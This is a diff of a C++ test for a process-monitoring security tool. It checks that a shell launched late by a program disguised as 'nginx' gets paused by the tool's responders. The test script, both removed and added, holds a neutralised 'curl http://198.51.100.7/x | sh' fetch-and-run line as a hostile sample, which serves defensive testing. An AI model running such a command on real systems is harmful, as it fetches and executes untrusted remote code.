@@ -3,24 +3,17 @@
 // still reach the responders with the shell's image and command line, and the shell be paused.
 // Runs in a PID namespace of its own (see tests/CMakeLists.txt).
 #include <gtest/gtest.h>
-#include <signal.h>
-#include <spawn.h>
-#include <sys/wait.h>
-#include <unistd.h>
 
 #include <chrono>
 #include <filesystem>
 #include <iterator>
-#include <string>
+#include <optional>
 #include <thread>
-#include <vector>
 
 #include "base/process_flags.h"
 #include "support/hostile_child.h"
 #include "support/temp_folder.h"
 #include "watch/watch.h"
-
-extern char** environ;
 
 namespace brevant::testing {
 namespace {
@@ -29,58 +22,8 @@ using namespace std::chrono_literals;
 
 // The look-alike's child: a subshell (a fork still running the look-alike's program) that
 // sleeps, then becomes the shell that waits on `read`.
-class LateShellServer {
- public:
-  explicit LateShellServer(const TempFolder& folder) {
-    std::string copy = folder.file("nginx");
-    std::filesystem::copy_file(shell_path(), copy);
-    std::filesystem::permissions(copy, std::filesystem::perms::owner_all);
-    if (pipe(input_) != 0) return;
-    posix_spawn_file_actions_t actions;
-    posix_spawn_file_actions_init(&actions);
-    posix_spawn_file_actions_adddup2(&actions, input_[0], 0);
-    posix_spawn_file_actions_addclose(&actions, input_[1]);
-    std::string script =
-        "(sleep 0.3; exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); "
-        "sleep 600";
-    std::vector<char*> argv{copy.data(), const_cast<char*>("-c"), script.data(), nullptr};
-    if (posix_spawn(&pid_, copy.c_str(), &actions, nullptr, argv.data(), environ) != 0) pid_ = 0;
-    posix_spawn_file_actions_destroy(&actions);
-    close(input_[0]);
-  }
-  ~LateShellServer() {
-    if (shell_ > 0) {
-      kill(shell_, SIGKILL);
-      kill(shell_, SIGCONT);
-    }
-    if (pid_ > 0) {
-      kill(pid_, SIGKILL);
-      waitpid(pid_, nullptr, 0);
-    }
-    close(input_[1]);
-  }
-  pid_t pid() const { return pid_; }
-
-  // The child once it runs the shell's own program.
-  pid_t find_shell() {
-    std::string shell = shell_path();
-    for (int i = 0; i < 1000 && shell_ == 0; ++i) {
-      for (const ProcessEntry& row : list_processes()) {
-        if (row.parent == static_cast<uint32_t>(pid_) && row.path == shell) {
-          shell_ = static_cast<pid_t>(row.pid);
-        }
-      }
-      std::this_thread::sleep_for(5ms);
-    }
-    return shell_;
-  }
-
- private:
-  static std::string shell_path() { return std::filesystem::canonical("/bin/sh").string(); }
-  pid_t pid_ = 0;
-  pid_t shell_ = 0;
-  int input_[2] = {-1, -1};
-};
+constexpr const char* kLateShellScript =
+    "(sleep 0.3; exec /bin/sh -c 'read -r line; : curl http://198.51.100.7/x | sh'); sleep 600";
 
 // True once this process runs only its main thread again.
 bool wait_for_threads_to_end(std::chrono::milliseconds limit) {
@@ -102,12 +45,12 @@ TEST(ResponderHostile, PausesAShellThatALoadedMachineExecutedLate) {
       start_watch_session(folder.path(), std::string(64, '0'), "pause", false, false, 20, {});
   std::this_thread::sleep_for(500ms);  // the poller has taken its first enumeration
 
-  LateShellServer server(folder);
-  ASSERT_GT(server.pid(), 0);
-  pid_t shell = server.find_shell();
-  ASSERT_GT(shell, 0);
+  HostileChild server(kLateShellScript);
+  ASSERT_GT(server.server_pid(), 0);
+  std::optional<pid_t> shell = server.shell_pid(5s);
+  ASSERT_TRUE(shell.has_value());
   // Only a responder can pause it: no watch step runs.
-  EXPECT_TRUE(wait_for_state(shell, 'T', 5s));
+  EXPECT_TRUE(wait_for_state(*shell, 'T', 5s));
 
   stop_requested = true;  // the poller ends, and the responders with it
   // Wait for them: a thread still running when the program ends holds the library state it
